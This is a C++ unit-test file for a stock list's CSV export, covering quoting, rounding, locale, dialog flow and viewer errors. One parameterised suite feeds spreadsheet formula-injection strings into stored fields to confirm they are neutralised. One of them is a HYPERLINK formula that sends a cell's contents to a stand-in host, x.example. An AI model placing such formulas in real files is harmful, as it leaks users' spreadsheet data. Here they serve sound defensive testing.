/*
 * Checks the stock list's CSV export at two levels. The first tests call writeStockList directly
 * and compare the file with the rows put into the database, down to separators, quoting, rounding
 * and line ends. The others run exportStockList with scripted answers in place of dialogs and
 * programs, and check the path from the save dialog through the written file to the program that
 * opens it. The fixture supplies the database, a temporary folder and the application context; a
 * ScriptedUi scope has to exist before an export that asks the user.
 */
#include "ui/AppContext.h"
#include "stock/windows/PrintList.h"
#include "support/Rows.h"
#include "support/ScriptedUi.h"
#include "support/TestDatabase.h"

#include <QCoreApplication>
#include <QFile>
#include <QLocale>
#include <QTemporaryDir>
#include <QWidget>
#include <gtest/gtest.h>

namespace {

// The expected first line, with 13 columns. Its names are separated by a comma and a blank,
// whereas the rows below it use a bare comma.
const QString kHeader = QStringLiteral(
    "Category, Model Name, Manufacturer, Specification, Part Number, Stock Code, Batch Code, Condition, Quantity, "
    "Faulty, Allocated, Cost Price, Sales Price");

class StockList : public ::testing::Test {
protected:
    void SetUp() override
    {
        ctx.db = &t.db();
        // Ends in a slash because the suggested file name is appended to it directly.
        ctx.paths.roaming = home.path() + QStringLiteral("/Brackwell/Orvanta/");
    }

    // The file's lines; every line must end in CR LF.
    QStringList linesOf(const QString& path)
    {
        QFile f(path);
        // A file that cannot be opened gives one telling entry, so the comparison in the test
        // fails with a readable text.
        if (!f.open(QIODevice::ReadOnly))
            return {QStringLiteral("<missing>")};
        const QString all = QString::fromUtf8(f.readAll());
        EXPECT_TRUE(all.endsWith("\r\n"));
        QStringList lines = all.split(QStringLiteral("\r\n"));
        // Splitting after the final CR LF leaves an empty last piece, which is no line of the
        // file.
        lines.removeLast();
        // A single CR or LF left in a piece would come from a field that kept its line break,
        // which would split the row for a reader.
        for (const QString& l : lines)
            EXPECT_FALSE(l.contains(QLatin1Char('\n')) || l.contains(QLatin1Char('\r'))) << l.toStdString();
        return lines;
    }
    TestDatabase t;
    Rows rows{t.db()};
    QTemporaryDir home;
    AppContext ctx;
};

// Each stored row stands for one rule, and the expected text below gives the result. Eight rows
// come out: one for ACER, five for DELL's unallocated units, one each for HEWLETT PACKARD and IBM.
TEST_F(StockList, RowsOfLinesAndUnallocatedUnits)
{
    // A multi-item line: one row from the line, whatever its order lines.
    const qint64 acer = rows.stockLine({{"Manufacturer", "ACER"}, {"Model_Name", "ASPIRE"},
                                        {"Model_Specification", "SPEC A"}, {"Multi_Item", "True"},
                                        {"Condition", "NEW"}, {"Quantity_available", 0}, {"Allocated", 5},
                                        {"Cost_Price", "7.00"}, {"Sales_Price", "12.50"}});
    // The order lines of 2 and 3 do not show in the file: the ACER row takes its quantity 0 and
    // allocated 5 from the line's own counters.
    rows.unit(acer, {{"Multi_Item", "TRUE"}, {"Quantity", 2}});
    rows.unit(acer, {{"Multi_Item", "TRUE"}, {"Quantity", 3}, {"Allocated", "TRUE"}});

    // A line of units: one row per unit not allocated, wherever it is and whatever its state.
    const qint64 dell = rows.stockLine({{"Model_Specification", "I5, 8GB\r\n"}, {"Stock_Code", "SC1"},
                                        {"Quantity_available", 3}, {"Faulty", 2}, {"Allocated", 1}});
    // Written as PN1, 12.35 and 0: the comma is dropped from the part number, the price is rounded
    // to two places and a null price counts as nought.
    rows.unit(dell, {{"Part_Number", "PN,1"}, {"Unit_Price", "12.346"}, {"Sales_Price", QVariant()}});
    // A unit counts as faulty whatever the case of the word, giving quantity 0 and faulty 1. With
    // another condition, or a null one, it gives quantity 1 and faulty 0.
    rows.unit(dell, {{"Condition", "FAULTY"}});
    rows.unit(dell, {{"Condition", "Faulty"}});
    rows.unit(dell, {{"Condition", QVariant()}});
    rows.unit(dell, {{"Allocated", "TRUE"}});
    // Neither the location nor the Sold status keeps a unit out of the list; being allocated, as
    // the unit before it is, does.
    rows.unit(dell, {{"Location", "INTERNAL"}, {"Status", "Sold"}});

    // A null model name is written as the text Model_Name, and the comma in the manufacturer is
    // dropped.
    const qint64 hp = rows.stockLine({{"Manufacturer", "HEWLETT, PACKARD"}, {"Model_Name", QVariant()},
                                      {"Multi_Item", "TRUE"}, {"Quantity_available", 2}});
    // The line break inside the specification becomes a blank and the one at its end disappears,
    // giving "A B". The model name starts with @, so it gets an apostrophe in front.
    const qint64 ibm = rows.stockLine({{"Manufacturer", "IBM"}, {"Model_Name", "@SUM(1+1)"},
                                       {"Model_Specification", "A\nB\r\n"}, {"Multi_Item", "TRUE"},
                                       {"Quantity_available", 1}});

    // Lines that give no row.
    const qint64 allAllocated = rows.stockLine({{"Manufacturer", "ZED"}, {"Allocated", 2}});
    // This line has no unit left to list. The three after it drop out as deleted, as having
    // nothing in stock and as belonging to another category.
    rows.unit(allAllocated, {{"Allocated", "TRUE"}});
    rows.stockLine({{"Manufacturer", "GONE"}, {"Status", "Deleted"}, {"Multi_Item", "TRUE"}, {"Quantity_available", 4}});
    rows.stockLine({{"Manufacturer", "NONE"}, {"Multi_Item", "TRUE"}});
    rows.stockLine({{"Category", "PRINTER"}, {"Multi_Item", "TRUE"}, {"Quantity_available", 1}});

    // Money keeps its decimal point in a locale that writes a decimal comma.
    const QLocale before;
    QLocale::setDefault(QLocale(QLocale::German, QLocale::Germany));
    const QString path = home.filePath("list.csv");
    auto written = stocklist::writeStockList(t.db(), {false, "LAPTOP"}, path);
    // The default locale belongs to the whole process. It is put back before the first ASSERT,
    // which could otherwise leave the test with German still set for the tests that follow.
    QLocale::setDefault(before);
    ASSERT_TRUE(written.ok()) << written.error().description.toStdString();
    // The count is of stock rows; the header is not in it.
    EXPECT_EQ(*written, 8);

    const QString d = QString::number(dell);
    EXPECT_EQ(linesOf(path),
              (QStringList{kHeader,
                           QStringLiteral("LAPTOP,ASPIRE,ACER,SPEC A,,,%1,NEW,0,0,5,7,12.5").arg(acer),
                           "LAPTOP,LATITUDE,DELL,I5 8GB,PN1,," + d + ",GOOD,1,0,0,12.35,0",
                           "LAPTOP,LATITUDE,DELL,I5 8GB,,," + d + ",FAULTY,0,1,0,100,150",
                           "LAPTOP,LATITUDE,DELL,I5 8GB,,," + d + ",Faulty,0,1,0,100,150",
                           "LAPTOP,LATITUDE,DELL,I5 8GB,,," + d + ",,1,0,0,100,150",
                           "LAPTOP,LATITUDE,DELL,I5 8GB,,," + d + ",GOOD,1,0,0,100,150",
                           QStringLiteral("LAPTOP,Model_Name,HEWLETT PACKARD,I5 8GB,,,%1,,2,0,0,100,150").arg(hp),
                           QStringLiteral("LAPTOP,'@SUM(1+1),IBM,A B,,,%1,,1,0,0,100,150").arg(ibm)}));
}

// The records of a CSV file as RFC 4180 reads them (as a spreadsheet's import does).
QVector<QStringList> csvRecords(const QString& path)
{
    QFile f(path);
    if (!f.open(QIODevice::ReadOnly))
        return {};
    const QString all = QString::fromUtf8(f.readAll());
    QVector<QStringList> records;
    QStringList fields;
    QString field;
    // Inside quotes, commas and line ends are plain characters of the field.
    bool quoted = false;
    for (qsizetype i = 0; i < all.size(); ++i) {
        const QChar c = all[i];
        if (quoted) {
            // A doubled quote stands for one quote in the text, so "15"" SCREEN" is read as 15"
            // SCREEN.
            if (c == '"' && i + 1 < all.size() && all[i + 1] == '"')
                field += all[++i];
            else if (c == '"')
                quoted = false;
            else
                field += c;
        } else if (c == '"') {
            // A quote that was written without escaping would start quoting here and swallow the
            // commas and line ends after it. The tests notice this by the number of fields and
            // records.
            quoted = true;
        } else if (c == ',') {
            fields << field;
            field.clear();
        } else if (c == '\r' && i + 1 < all.size() && all[i + 1] == '\n') {
            // The last field of a record has no comma after it, so the line end has to store it
            // before the record is closed.
            fields << field;
            field.clear();
            records << fields;
            fields.clear();
            ++i;
        } else {
            field += c;
        }
    }
    // Text after the last CR LF is not returned, so a file without its final line end comes out
    // one record short.
    return records;
}

// One awkward text, the column it is stored in and the text expected back after the file has been
// read as CSV.
struct HostileCase {
    const char* name;
    const char* column;
    int field;  // the column's place in a row, from 0
    const char* stored;
    const char* read;  // what a CSV reader reads back
};
class StockListHostileText : public StockList, public ::testing::WithParamInterface<HostileCase> {};

TEST_P(StockListHostileText, StaysInItsOwnFieldAndIsNoFormula)
{
    const HostileCase& c = GetParam();
    // AAA sorts before ZZZ, so the awkward text is in the first record after the header and an
    // ordinary line follows it.
    rows.stockLine({{"Manufacturer", "AAA"}, {"Multi_Item", "TRUE"}, {"Quantity_available", 1},
                    {QString::fromLatin1(c.column), QString::fromUtf8(c.stored)}});
    rows.stockLine({{"Manufacturer", "ZZZ"}, {"Multi_Item", "TRUE"}, {"Quantity_available", 1}});
    const QString path = home.filePath("hostile.csv");
    ASSERT_TRUE(stocklist::writeStockList(t.db(), {false, "LAPTOP"}, path).ok());

    const QVector<QStringList> records = csvRecords(path);
    // The header and two lines. An unbalanced quote would merge records and change this number.
    ASSERT_EQ(records.size(), 3);
    for (const QStringList& r : records)
        EXPECT_EQ(r.size(), 13) << r.join('|').toStdString();
    EXPECT_EQ(records[1].value(c.field), QString::fromUtf8(c.read));
    // The line after the awkward one arrives intact, so nothing ran over from one record into the
    // next.
    EXPECT_EQ(records[2].value(2), "ZZZ");
}

// Commas are removed before the first character is looked at: ",,=1+1" becomes "=1+1" and only
// then gets its apostrophe. A sign further inside, as in A=B-C, is left as it is. In the accented
// case the two commas go and the one blank between them stays.
INSTANTIATE_TEST_SUITE_P(
    Fields, StockListHostileText,
    ::testing::Values(
        HostileCase{"UnmatchedQuoteFirst", "Model_Name", 1, "\"ASPIRE", "\"ASPIRE"},
        HostileCase{"PairedQuotes", "Model_Specification", 3, "15\" \"WIDE\" SCREEN", "15\" \"WIDE\" SCREEN"},
        HostileCase{"Hyperlink", "Model_Name", 1, "=HYPERLINK(\"http://x.example/?\"&A1,\"Open\")",
                    "'=HYPERLINK(\"http://x.example/?\"&A1\"Open\")"},
        HostileCase{"Plus", "Part_Number", 4, "+44 20 7946", "'+44 20 7946"},
        HostileCase{"Minus", "Stock_Code", 5, "-5V", "'-5V"},
        HostileCase{"At", "Model_Name", 1, "@SUM(A1:A9)", "'@SUM(A1:A9)"},
        HostileCase{"Condition", "Condition", 7, "=1+1", "'=1+1"},
        HostileCase{"SignInsideIsPlainText", "Model_Name", 1, "A=B-C", "A=B-C"},
        HostileCase{"FormulaBehindCommas", "Model_Name", 1, ",,=1+1", "'=1+1"},
        HostileCase{"CommasBeforeAnAccent", "Model_Name", 1, "ÉCRAN, ,PLAT", "ÉCRAN PLAT"}),
    [](const auto& info) { return std::string(info.param.name); });

// The model name is wrapped in quotes with its own quote doubled, while its neighbours stay bare.
// The price of -3 gets no apostrophe, unlike a text that starts with a minus.
TEST_F(StockList, AFieldIsQuotedOnlyWhenItHoldsAQuote)
{
    rows.stockLine({{"Manufacturer", "ACER"}, {"Model_Name", "15\" SCREEN"}, {"Multi_Item", "TRUE"},
                    {"Quantity_available", 1}, {"Sales_Price", "-3"}});
    const QString path = home.filePath("quoted.csv");
    ASSERT_TRUE(stocklist::writeStockList(t.db(), {false, "LAPTOP"}, path).ok());
    const QStringList lines = linesOf(path);
    ASSERT_EQ(lines.size(), 2);
    EXPECT_TRUE(lines[1].startsWith("LAPTOP,\"15\"\" SCREEN\",ACER,I5 8GB,,,")) << lines[1].toStdString();
    EXPECT_TRUE(lines[1].endsWith(",100,-3")) << lines[1].toStdString();  // amounts are no text
}

// With the flag set, the empty category is not used as a filter. The laptop has only a faulty item
// and is listed all the same, with quantity 0. The printer's -3.125 is written as -3.12.
TEST_F(StockList, ShowAllTakesEveryCategory)
{
    const qint64 printer = rows.stockLine({{"Category", "PRINTER"}, {"Manufacturer", "EPSON"}, {"Multi_Item", "TRUE"},
                                           {"Quantity_available", 1}, {"Sales_Price", "-3.125"}});
    const qint64 laptop = rows.stockLine({{"Manufacturer", "ACER"}, {"Multi_Item", "TRUE"}, {"Faulty", 1}});
    const QString path = home.filePath("all.csv");
    ASSERT_TRUE(stocklist::writeStockList(t.db(), {true, {}}, path).ok());
    EXPECT_EQ(linesOf(path), (QStringList{kHeader,
                                          QStringLiteral("LAPTOP,LATITUDE,ACER,I5 8GB,,,%1,,0,1,0,100,150").arg(laptop),
                                          QStringLiteral("PRINTER,LATITUDE,EPSON,I5 8GB,,,%1,,1,0,0,100,-3.12").arg(printer)}));
}

// A category without stock is no error: the call succeeds and the file holds just the header. The
// apostrophe in the name must not upset the query.
TEST_F(StockList, CategoryWithoutStockGivesTheHeaderAlone)
{
    rows.stockLine({{"Multi_Item", "TRUE"}, {"Quantity_available", 3}});
    const QString path = home.filePath("empty.csv");
    ASSERT_TRUE(stocklist::writeStockList(t.db(), {false, "MAN'S KIT"}, path).ok());
    EXPECT_EQ(linesOf(path), QStringList{kHeader});
}

// No answer is prepared for the save dialog, so it counts as cancelled. The line has by then taken
// PN-7 from its unit.
TEST_F(StockList, AdministratorsExportFillsPartNumbersEvenWhenCancelled)
{
    ScriptedUi::Scope s;
    const qint64 line = rows.stockLine();
    rows.unit(line, {{"Part_Number", "PN-7"}});
    ctx.session.adminUser = true;
    // An old path is set beforehand, so that the empty value at the end shows the cancelled export
    // cleared it.
    ctx.exportFile = "/old/list.csv";

    stocklist::exportStockList(ctx, nullptr, {false, "LAPTOP"});

    EXPECT_EQ(rows.valueOf("stock_batch", "Batch_Code", line, "Part_Number").toString(), "PN-7");
    ASSERT_EQ(s.ui().count("save"), 1);
    const auto& dialog = s.ui().asked.first();
    EXPECT_EQ(dialog.text, ctx.paths.roaming + "Stock_List_" + QDate::currentDate().toString("ddMMyy") + ".csv");
    EXPECT_EQ(dialog.filter, "Comma Separated Values (*.csv)");
    EXPECT_EQ(ctx.exportFile, "");
    EXPECT_TRUE(s.ui().startedPrograms.isEmpty());
    EXPECT_TRUE(s.ui().openedUrls.isEmpty());
    EXPECT_FALSE(s.ui().busy());
}

TEST_F(StockList, ChosenFileIsReplacedAndOpened)
{
    ScriptedUi::Scope s;
    const qint64 line = rows.stockLine({{"Quantity_available", 1}});
    rows.unit(line, {{"Part_Number", "PN-7"}});
    const QString path = home.filePath("my stock.csv");
    {
        // The old file has more lines than the new list, so text left over from it would raise the
        // line count above two. The block closes the file before the export writes to it.
        QFile old(path);
        old.open(QIODevice::WriteOnly);
        old.write("an older list\r\nwith more lines\r\nthan the new one\r\n");
    }
    s.ui().answerFile(path);

    stocklist::exportStockList(ctx, nullptr, {false, "LAPTOP"});

    EXPECT_EQ(linesOf(path).size(), 2);
    // The chosen path stays in the context after a successful export, whereas a cancelled one
    // leaves it empty.
    EXPECT_EQ(ctx.exportFile, path);
    EXPECT_TRUE(s.ui().messages().isEmpty());
    EXPECT_EQ(s.ui().openedUrls, QVector<QUrl>{QUrl::fromLocalFile(path)});
    // Only administrators fill in part numbers.
    EXPECT_TRUE(rows.valueOf("stock_batch", "Batch_Code", line, "Part_Number").isNull());
}

// The program the list is handed to starts and then fails (the desktop's handler ends with 4:
// its program for CSV files needs a terminal). The export does not wait for it; as soon as the
// failure is known the user hears what a viewer that cannot be found says, in a notice that
// names the list.
struct HandlerCase {
    const char* name;
    bool viewerSet;  // a viewer chosen under Help > Reports Viewer, else the desktop's program
};

class ListHandlerThatFails : public StockList, public ::testing::WithParamInterface<HandlerCase> {};

TEST_P(ListHandlerThatFails, IsToldAsAViewerThatCannotBeFound)
{
    ScriptedUi::Scope s;
    s.ui().handlersFail = true;
    if (GetParam().viewerSet)
        ctx.reportViewer = QStringLiteral("/bin/true");
    rows.stockLine({{"Multi_Item", "TRUE"}, {"Quantity_available", 1}});
    const QString path = home.filePath("list.csv");
    s.ui().answerFile(path);

    stocklist::exportStockList(ctx, nullptr, {false, "LAPTOP"});
    EXPECT_EQ(linesOf(path).size(), 2);
    // Just one of the two ways is used, the chosen viewer or the desktop's program, so the sum
    // fits both cases.
    EXPECT_EQ(s.ui().openedUrls.size() + s.ui().startedPrograms.size(), 1);
    EXPECT_TRUE(s.ui().notices().isEmpty()) << "the export waited for the program";

    // The failure is delivered through the event loop, so the notice can appear only once events
    // are processed.
    QCoreApplication::processEvents();
    EXPECT_TRUE(s.ui().messages().isEmpty());
    EXPECT_EQ(s.ui().notices(), QStringList{"Report Viewing program could not be found. Please open manually."});
    ASSERT_NE(s.ui().lastNotice(), nullptr);
    // The notice carries the path of the list, so the user knows which file to open by hand.
    EXPECT_EQ(s.ui().lastNotice()->about, path);
    EXPECT_FALSE(s.ui().busy());
}

INSTANTIATE_TEST_SUITE_P(StockList, ListHandlerThatFails,
                         ::testing::Values(HandlerCase{"DesktopsProgram", false}, HandlerCase{"ChosenViewer", true}),
                         [](const ::testing::TestParamInfo<HandlerCase>& i) { return std::string(i.param.name); });

TEST_F(StockList, TheScopeIsTheCategoryOrWithShowAllEveryCategory)
{
    ScriptedUi::Scope s;
    rows.stockLine({{"Manufacturer", "DELL"}, {"Multi_Item", "TRUE"}, {"Quantity_available", 1}});
    rows.stockLine({{"Category", "R&D"}, {"Manufacturer", "EPSON"}, {"Multi_Item", "TRUE"}, {"Quantity_available", 1}});

    const QString path = home.filePath("scope.csv");
    s.ui().answerFile(path);
    stocklist::exportStockList(ctx, nullptr, {false, "R&D"});
    QStringList lines = linesOf(path);
    ASSERT_EQ(lines.size(), 2);
    EXPECT_TRUE(lines[1].startsWith("R&D,"));

    s.ui().answerFile(path);
    // The category is passed along again, but show all overrides it: the header and both lines are
    // written, and the earlier two-line file is replaced.
    stocklist::exportStockList(ctx, nullptr, {true, "R&D"});
    EXPECT_EQ(linesOf(path).size(), 3);
}

TEST_F(StockList, FileThatCannotBeWrittenIsReportedAndNotOpened)
{
    ScriptedUi::Scope s;
    rows.stockLine({{"Multi_Item", "TRUE"}, {"Quantity_available", 1}});
    // The folder does not exist, so the file cannot be created.
    s.ui().answerFile(home.filePath("no such folder/list.csv"));

    stocklist::exportStockList(ctx, nullptr, {false, "LAPTOP"});

    ASSERT_NE(s.ui().lastMessage(), nullptr);
    EXPECT_TRUE(s.ui().lastMessage()->text.startsWith("Error in stockMainFrm.cbtPrintList : 75 : "))
        << s.ui().lastMessage()->text.toStdString();
    EXPECT_TRUE(s.ui().openedUrls.isEmpty());
    EXPECT_TRUE(s.ui().startedPrograms.isEmpty());
    // The busy state has to end on the failing path too, or the user would be left with a window
    // that seems to be working.
    EXPECT_FALSE(s.ui().busy());
}

}  // namespace
